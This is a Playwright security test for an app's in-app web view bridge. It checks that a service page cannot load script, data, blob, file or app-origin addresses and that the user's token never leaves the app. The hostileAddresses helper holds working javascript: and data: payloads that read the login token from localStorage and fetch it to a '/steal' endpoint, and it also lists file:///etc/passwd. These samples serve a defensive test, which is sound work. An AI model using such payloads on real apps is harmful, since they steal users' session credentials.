import type { Request } from '@playwright/test'
import { expect, test } from './fixtures'
import { openServicePage } from './shellControl'

/** What a page of the service might try to make the app load in place of a web page. */
function hostileAddresses(web: string, app: string): string[] {
  const steal =
    "(function(){var u=JSON.parse(top.localStorage.getItem('userinfo'));top.__stolen=u.token;" +
    `fetch('${web}/steal?token='+encodeURIComponent(u.token),{mode:'no-cors'})})()`
  return [
    `javascript:${steal}`,
    `JavaScript:${steal}`,
    ` javascript:${steal}`,
    `data:text/html,<script>top.__stolen=1;fetch('${web}/steal?data=1',{mode:'no-cors'})</script>`,
    `blob:${web}/5b0d7c1e-0000-4000-8000-000000000000`,
    'file:///etc/passwd',
    'about:blank',
    // The app itself: a second app in the frame would share the first one's storage.
    `${app}/`,
    `${app}/index.html#/tabs`,
  ]
}

test('in-app web page: a service page asking for a script, data, blob, file or blank address, or the app itself, gets an empty page, and the token goes nowhere', async ({ page, request }) => {
  const { user, web } = await openServicePage(page, request, '/bridge-test')
  const token = String(user.token)
  const service = page.locator('[data-route="/inweb"]').first()
  await expect(service.locator('.inweb-title')).toHaveText('桥接测试')
  await expect(service.locator('.inweb-loading')).toHaveCount(0)
  const serviceFrame = service.frameLocator('iframe')

  // From here on, every request any frame makes is watched for the token.
  const seen: Request[] = []
  page.on('request', (r) => seen.push(r))

  const pages = page.locator('[data-route="/inweb"]')
  for (const url of hostileAddresses(web, await page.evaluate(() => location.origin))) {
    await test.step(JSON.stringify(url.slice(0, 24)), async () => {
      await serviceFrame.locator('#bridge-result').evaluate((el) => (el.textContent = '无'))
      const command = JSON.stringify({ method: 'openAppPage', data: { path: '/inweb', params: { url }, off: false, offAll: false }, callback: 'onBridgeResult' })
      await serviceFrame.locator('body').evaluate((_body, text) => {
        ;(window as unknown as { ZorvelApp: { postMessage(t: string): void } }).ZorvelApp.postMessage(text)
      }, command)
      await expect(serviceFrame.locator('#bridge-result')).toHaveText('{"code":1}')

      const opened = pages.nth(1)
      await expect(pages).toHaveCount(2)
      await page.waitForTimeout(500)
      // Nothing ran as the app, and no request carried the token anywhere.
      expect(await page.evaluate(() => (window as unknown as { __stolen?: unknown }).__stolen)).toBeUndefined()
      const leaks = seen.filter((r) => r.url().includes(token) || (r.postData() ?? '').includes(token) || r.url().includes('/steal'))
      expect(leaks.map((r) => r.url())).toEqual([])
      // The page opened on top shows its app bar over an empty body: the frame never got an address.
      await expect(opened.locator('.inweb-bar')).toBeVisible()
      await expect(opened.locator('.inweb-loading')).toHaveCount(0)
      await expect(opened.locator('iframe')).not.toHaveAttribute('src', /./)
      expect(await opened.frameLocator('iframe').locator('body').evaluate((b) => b.innerHTML)).toBe('')
      await opened.getByRole('button', { name: '返回' }).click()
      await expect(pages).toHaveCount(1)
    })
  }

})
